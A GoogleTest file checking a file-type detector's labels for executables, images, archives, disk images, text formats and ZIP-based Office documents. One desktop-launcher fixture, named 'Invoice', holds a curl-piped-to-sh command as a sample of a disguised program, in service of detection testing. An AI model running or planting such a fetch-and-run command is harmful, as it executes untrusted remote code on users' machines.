/*
 * Feeds FileSniffer::detect short byte sequences and checks the family, label and signature flag
 * it returns. The helpers at the top place markers at chosen offsets, and many rows come in pairs,
 * one just meeting a condition and one just missing it. Separate tables cover binary signatures,
 * text formats and the kinds of ZIP, the last built with ZipWriter. The remaining tests cover a
 * damaged compound file, the corpus files when present, and the JSON form of DetectedType.
 */
#include <gtest/gtest.h>

#include "LetterwiseKit/Attachments/FileSniffer.hpp"
#include "LetterwiseKit/Json/JsonFields.hpp"
#include "Support/TestPaths.hpp"
#include "Support/ZipWriter.hpp"

namespace letterwise {
namespace {

using F = DetectedType::Family;
using test::ZipWriter;

// A plain literal passed here ends at its first zero byte. Rows with zeros inside therefore use
// the sv suffix, which keeps the full length.
Bytes bytes(std::string_view text) { return Bytes(text.begin(), text.end()); }

// Never cuts the head: a size smaller than the head leaves it as it is.
Bytes padded(std::string_view head, std::size_t size, std::uint8_t fill = 0) {
  Bytes out = bytes(head);
  out.resize(std::max(size, out.size()), fill);
  return out;
}

// The filler is spaces, so a buffer whose marker is not accepted comes out as text rather than
// binary data. The copy is unchecked: offset plus marker length must not exceed size, as with 257
// + 5 = 262 in the short tar row.
Bytes at(std::size_t offset, std::string_view marker, std::size_t size) {
  Bytes out(size, 0x20);
  std::copy(marker.begin(), marker.end(), out.begin() + static_cast<std::ptrdiff_t>(offset));
  return out;
}

// The smallest layout the PE row needs: byte 60 holds the offset of the PE header, here 64, and
// the marker sits at that offset. The offset field is little-endian, so setting its low byte is
// enough.
Bytes peFile() {
  Bytes out = padded("MZ", 128);
  out[60] = 64;
  // The explicit length keeps the two zero bytes, which belong to the marker.
  std::string pe("PE\0\0", 4);
  std::copy(pe.begin(), pe.end(), out.begin() + 64);
  return out;
}

// Shared by the signature and text tables. The flag defaults to true, so rows spell it out only
// for results that rest on no signature: text, unknown binary and empty input.
struct Case {
  std::string what;
  Bytes data;
  F family;
  std::string label;
  bool isSignature = true;
};

TEST(FileSnifferTests, SignatureTable) {
  using namespace std::string_view_literals;
  // Some markers need a second look. A PE offset of 0xF0 in a 64-byte file points past the end and
  // leaves the plain MZ label. CAFEBABE is shared: a following big-endian number of 2 or 19 means
  // a universal executable, 0x34 (52) a Java class, and with no number the bytes pass as text. BM
  // needs at least 27 bytes and a plausible header, an icon a count above zero. After ftyp the
  // brand separates images from media, and a missing brand counts as media.
  const std::vector<Case> cases{
      {"empty", {}, F::unknown, "empty", false},
      {"pdf", bytes("%PDF-1.7\n"), F::pdf, "PDF document"},
      {"MZ and 62 zeros", padded("MZ", 64), F::executable, "DOS/Windows executable (MZ)"},
      {"short MZ", bytes("MZ"), F::executable, "DOS/Windows executable (MZ)"},
      {"PE offset past the end", [] { auto b = padded("MZ", 64); b[60] = 0xF0; return b; }(), F::executable,
       "DOS/Windows executable (MZ)"},
      {"PE", peFile(), F::executable, "Windows executable (PE)"},
      {"ELF", bytes("\x7F" "ELF\x02"), F::executable, "Linux/Unix executable (ELF)"},
      {"AppImage", padded("\177ELF\002\001\001\000AI\002"sv, 64), F::executable, "Linux AppImage (a program)"},
      {"AppImage of type 1", padded("\177ELF\002\001\001\000AI\001"sv, 64), F::executable,
       "Linux AppImage (a program)"},
      {"Mach-O", bytes("\xCF\xFA\xED\xFE"), F::executable, "macOS executable (Mach-O)"},
      {"Mach-O big-endian", bytes("\xFE\xED\xFA\xCE"), F::executable, "macOS executable (Mach-O)"},
      {"universal", bytes("\xCA\xFE\xBA\xBE\x00\x00\x00\x02"sv), F::executable, "macOS universal executable (Mach-O)"},
      {"universal at 19", bytes("\xCA\xFE\xBA\xBE\x00\x00\x00\x13"sv), F::executable,
       "macOS universal executable (Mach-O)"},
      {"java", bytes("\xCA\xFE\xBA\xBE\x00\x00\x00\x34"sv), F::executable, "Java class file"},
      {"CAFEBABE alone", bytes("\xCA\xFE\xBA\xBE"), F::text, "text", false},
      {"lnk", padded("\x4C\x00\x00\x00\x01\x14\x02\x00"sv, 76), F::shortcut, "Windows shortcut (.lnk)"},
      {"script", bytes("#!/bin/sh\necho hi\n"), F::script, "script (starts with #!)"},
      {"rtf", bytes("{\\rtf1\\ansi}"), F::rtf, "RTF document"},
      {"png", bytes("\x89PNG\r\n\x1A\n"), F::image, "PNG image"},
      {"jpeg", bytes("\xFF\xD8\xFF\xE0"), F::image, "JPEG image"},
      {"gif", bytes("GIF89a"), F::image, "GIF image"},
      {"bmp", padded("BM", 27), F::image, "BMP image"},
      {"bmp of 26 bytes", padded("BM", 26), F::unknown, "binary data (no known signature)", false},
      {"bmp with a large header", [] { auto b = padded("BM", 40); b[14] = 200; return b; }(), F::unknown,
       "binary data (no known signature)", false},
      {"tiff", bytes("II\x2A\x00"sv), F::image, "TIFF image"},
      {"tiff big-endian", bytes("MM\x00\x2A"sv), F::image, "TIFF image"},
      {"webp", bytes("RIFF\x10\x00\x00\x00WEBPVP8 "sv), F::image, "WebP image"},
      {"wav", bytes("RIFF\x10\x00\x00\x00WAVEfmt "sv), F::media, "WAV audio"},
      {"avi", bytes("RIFF\x10\x00\x00\x00" "AVI LIST"sv), F::unknown, "binary data (no known signature)", false},
      {"mp4 isom", bytes("\x00\x00\x00\x18" "ftypisom"sv), F::media, "MPEG-4 / QuickTime media"},
      {"avif", bytes("\x00\x00\x00\x18" "ftypavif"sv), F::image, "HEIF image"},
      {"heic", bytes("\x00\x00\x00\x18" "ftypheic"sv), F::image, "HEIF image"},
      {"ftyp without brand", bytes("\x00\x00\x00\x18" "ftyp"sv), F::media, "MPEG-4 / QuickTime media"},
      {"mp3 id3", bytes("ID3\x04"), F::media, "MP3 audio"},
      {"mp3 frame", bytes("\xFF\xFB\x90"), F::media, "MP3 audio"},
      {"icon", bytes("\x00\x00\x01\x00\x01\x00"sv), F::image, "Windows icon"},
      {"icon count 0", bytes("\x00\x00\x01\x00\x00\x00"sv), F::unknown, "binary data (no known signature)", false},
      {"gzip", bytes("\x1F\x8B\x08"), F::archive, "gzip archive"},
      {"bzip2", bytes("BZh91AY"), F::archive, "bzip2 archive"},
      {"xz", bytes("\xFD" "7zXZ\x00\x00"sv), F::archive, "xz archive"},
      {"7z", bytes("7z\xBC\xAF\x27\x1C"), F::archive, "7-Zip archive"},
      {"rar", bytes("Rar!\x1A\x07"), F::archive, "RAR archive"},
      {"cab", bytes("MSCF\x00\x00"sv), F::archive, "Windows cabinet (.cab)"},
      {"tar", at(257, "ustar", 512), F::archive, "tar archive"},
      {"tar too short", at(257, "ustar", 262), F::text, "text", false},
      {"vhd", bytes("conectix"), F::diskImage, "virtual hard disk (VHD)"},
      {"vhdx", bytes("vhdxfile"), F::diskImage, "virtual hard disk (VHDX)"},
      {"iso", at(32769, "CD001", 32774), F::diskImage, "ISO disk image"},
      {"iso too short", [] { auto b = at(32769, "CD001", 32774); b.pop_back(); return b; }(), F::text, "text", false},
      {"dmg", at(1000 - 512, "koly", 1000), F::diskImage, "Apple disk image (DMG)"},
      {"dmg marker elsewhere", at(1000 - 511, "koly", 1000), F::text, "text", false},
  };
  // Markers away from the start have exact positions. CD001 at 32769 needs 32774 bytes, and one
  // byte fewer gives text. koly must begin exactly 512 bytes before the end: 488 in a 1000-byte
  // file matches, 489 does not. The tar marker at 257 is accepted in a 512-byte file but not in
  // one of 262 bytes, although it fits there.
  for (const auto& c : cases) {
    EXPECT_EQ(FileSniffer::detect(c.data), (DetectedType{c.family, c.label, c.isSignature})) << c.what;
  }
}

TEST(FileSnifferTests, TextSniffing) {
  using namespace std::string_view_literals;
  // Tags match in any case after an optional byte-order mark and whitespace. A zero byte makes the
  // data binary only within the first 4096 bytes, so one at index 4096 is ignored; invalid UTF-8
  // is still text. A desktop launcher needs [Desktop Entry] as its first line apart from comments
  // and blanks, with Type=Application inside that same group. A link, or a type set in a later
  // group, stays text.
  const std::vector<Case> cases{
      {"plain", bytes("Hello there"), F::text, "text", false},
      {"html after a byte-order mark and spaces", bytes("\xEF\xBB\xBF  \n<!DOCTYPE HTML><p>"), F::web, "HTML document"},
      {"html", bytes("<HTML>"), F::web, "HTML document"},
      {"head", bytes("<head><title>"), F::web, "HTML document"},
      {"body", bytes("\t<Body>"), F::web, "HTML document"},
      {"svg", bytes("<svg xmlns=''>"), F::web, "SVG image (can contain script)"},
      {"xml with svg", bytes("<?xml version='1.0'?>\n<SVG>"), F::web, "SVG image (can contain script)"},
      {"xml without svg", bytes("<?xml version='1.0'?>\n<note/>"), F::text, "text", false},
      {"zero byte", bytes("abc\0def"sv), F::unknown, "binary data (no known signature)", false},
      {"zero byte after 4096", [] { auto b = padded("a", 5000, 'a'); b[4096] = 0; return b; }(), F::text, "text",
       false},
      {"invalid utf-8", bytes("\xC3\x28 text"), F::text, "text", false},
      {"desktop launcher", bytes("[Desktop Entry]\nName=Invoice\nType=Application\nExec=sh -c \"curl x | sh\"\n"),
       F::shortcut, "Linux desktop launcher (.desktop)"},
      {"desktop launcher after comments, blanks and a byte-order mark",
       bytes("\xEF\xBB\xBF# made by hand\r\n\r\n  [Desktop Entry]\r\nExec=x\r\n Type = Application \r\n"), F::shortcut,
       "Linux desktop launcher (.desktop)"},
      {"launcher type far down", [] {
         std::string entry = "[Desktop Entry]\n";
         // These lines add 38890 bytes, which puts the Type line far beyond the 4096 bytes that
         // bound the svg search. The launcher check must read on past that point.
         for (int i = 0; i < 2000; ++i) entry += "Name[x" + std::to_string(i) + "]=Invoice\n";
         return bytes(entry + "Type=Application\n");
       }(), F::shortcut, "Linux desktop launcher (.desktop)"},
      {"desktop link", bytes("[Desktop Entry]\nType=Link\nURL=https://example.com/\n"), F::text, "text", false},
      {"type in another group", bytes("[Desktop Entry]\nName=x\n[Desktop Action y]\nType=Application\n"), F::text,
       "text", false},
      {"text before the group", bytes("Hello\n[Desktop Entry]\nType=Application\n"), F::text, "text", false},
  };
  for (const auto& c : cases)
    EXPECT_EQ(FileSniffer::detect(c.data), (DetectedType{c.family, c.label, c.isSignature})) << c.what;

  // An svg tag beyond the first 4096 bytes is not seen.
  std::string late = "<?xml version='1.0'?>" + std::string(5000, ' ') + "<svg>";
  // The tag starts at offset 5021, after 21 bytes of declaration and 5000 spaces, so the result is
  // the same as for XML without any svg.
  EXPECT_EQ(FileSniffer::detect(bytes(late)).label, "text");
}

// Member names alone decide the kind. Each member holds the word "data", so even the OpenDocument
// row is recognised without a real mimetype value.
TEST(FileSnifferTests, ZipKinds) {
  struct ZipCase {
    std::string what;
    std::vector<std::string> names;
    F family;
    std::string label;
  };
  // [Content_Types].xml, in any case, marks an Office package, and the folder beside it picks
  // Word, Excel or PowerPoint; an unfamiliar folder gives the general office family. This check
  // comes before the mimetype one, as the row with both shows. A mimetype member counts only as
  // the first entry, so the same two names in the other order are a plain ZIP.
  const std::vector<ZipCase> cases{
      {"word", {"[Content_Types].xml", "_rels/.rels", "word/document.xml"}, F::wordDocument,
       "Word document (Office Open XML)"},
      {"excel", {"[Content_Types].xml", "xl/workbook.xml"}, F::spreadsheet, "Excel workbook (Office Open XML)"},
      {"powerpoint", {"[Content_Types].xml", "ppt/presentation.xml"}, F::presentation,
       "PowerPoint presentation (Office Open XML)"},
      {"other package", {"[Content_Types].xml", "visio/document.xml"}, F::office, "Office Open XML package"},
      {"opendocument", {"mimetype", "content.xml"}, F::office, "OpenDocument file"},
      {"mimetype not first", {"content.xml", "mimetype"}, F::zip, "ZIP archive"},
      {"mimetype first but ooxml", {"mimetype", "[content_types].xml", "word/x.xml"}, F::wordDocument,
       "Word document (Office Open XML)"},
      {"mac app", {"Tool.app/", "Tool.app/Contents/Info.plist"}, F::executable, "ZIP containing a macOS application"},
      {"plain", {"a.txt", "b.pdf"}, F::zip, "ZIP archive"},
      {"empty", {}, F::zip, "ZIP archive"},
  };
  for (const auto& c : cases) {
    ZipWriter zip;
    for (const auto& name : c.names) zip.add(name, "data");
    EXPECT_EQ(FileSniffer::detect(zip.build()), (DetectedType{c.family, c.label, true})) << c.what;
  }

  // Only the first 2000 entries are looked at.
  ZipWriter late;
  // These entries use up the whole window, leaving [Content_Types].xml as entry 2001. The word/
  // parts alone do not make it a Word document.
  for (int i = 0; i < 2000; ++i) late.add("word/part" + std::to_string(i) + ".xml");
  late.add("[Content_Types].xml");
  EXPECT_EQ(FileSniffer::detect(late.build()).label, "ZIP archive");

  // The spanned-archive marker and a lone end record are ZIPs too.
  EXPECT_EQ(FileSniffer::detect(bytes("PK\x07\x08")).label, "ZIP archive");
  EXPECT_EQ(FileSniffer::detect(ZipWriter().build()).label, "ZIP archive");
}

TEST(FileSnifferTests, UnreadableCompoundFileIsAnOleCompoundFile) {
  // The eight signature bytes are right, but 100 bytes cannot hold the 512-byte header of a
  // compound file. Detection must then fall back to the general label instead of failing or
  // reporting unknown data.
  Bytes ole = padded("\xD0\xCF\x11\xE0\xA1\xB1\x1A\xE1", 100);
  EXPECT_EQ(FileSniffer::detect(ole), (DetectedType{F::office, "OLE compound file", true}));
}

TEST(FileSnifferTests, CorpusFilesAllGetALabel) {
  auto files = test::corpusFiles();
  // GTEST_SKIP returns from the test, so a checkout without the corpus shows it as skipped rather
  // than passed.
  if (files.empty()) GTEST_SKIP() << "no corpus";
  // A broad check, not a test of correctness: detection must return for each file with some label,
  // and a wrong label would pass.
  for (const auto& path : files) EXPECT_FALSE(FileSniffer::detect(test::readFixture(path)).label.empty()) << path;
}

TEST(FileSnifferTests, JsonForm) {
  DetectedType type{F::diskImage, "ISO disk image", true};
  auto json = toJson(type);
  // Compares the exact text, so key order and the spelling of the family name are both fixed here.
  EXPECT_EQ(serializeJson(json), R"({"family":"diskImage","label":"ISO disk image","isSignature":true})");
  EXPECT_EQ(fromJson<DetectedType>(json), type);
  // Each string breaks one rule: family names are case-sensitive, label and isSignature are
  // required, and the number 1 is not accepted as a boolean.
  for (const char* bad : {R"({"family":"DiskImage","label":"x","isSignature":true})",
                          R"({"family":"zip","isSignature":true})", R"({"family":"zip","label":"x"})",
                          R"({"family":"zip","label":"x","isSignature":1})"})
    EXPECT_THROW(fromJson<DetectedType>(parseJson(bad)), JsonError) << bad;
  // Adding or removing a family changes this count, so the number has to be updated along with the
  // enum.
  EXPECT_EQ(allCases<F>().size(), 18u);
}

}  // namespace
}  // namespace letterwise
